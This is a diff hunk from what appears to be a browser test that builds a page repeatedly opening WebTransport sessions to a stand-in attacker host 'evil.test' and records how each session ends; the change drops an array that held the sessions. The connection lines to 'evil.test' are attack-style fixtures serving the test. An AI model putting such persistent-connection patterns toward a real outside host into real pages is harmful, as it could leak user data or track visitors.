@@ -42,9 +42,10 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
   const B0 = navigator.sendBeacon.bind(navigator), X0 = XMLHttpRequest.prototype.send;
   const evil = 'http://evil.test:' + location.port;
   // a WebTransport session open at each moment by the maker kept as the page loaded (one with no server
-  // gives up its handshake after some seconds, so a new one is made every two); how each ended
-  const ends = [], made = [];
-  const session = () => { const s = new WT0('https://evil.test:${udpPort('open')}/wt'); made.push(s); s.closed.then(() => ends.push('닫힘'), (e) => ends.push(String(e.message))); };
+  // gives up its handshake after some seconds, so a new one is made every two), held by nothing of the
+  // page's but the closure that notes how it ended
+  const ends = [];
+  const session = () => { const s = new WT0('https://evil.test:${udpPort('open')}/wt'); s.closed.then(() => ends.push('닫힘'), (e) => ends.push(String(e.message))); };
   session();
   const sessions = setInterval(session, 2000);
   wtc.onclick = () => { clearInterval(sessions); out.textContent = ends.some((m) => /close\(\)/.test(m)) ? '닫음' : '그대로'; };
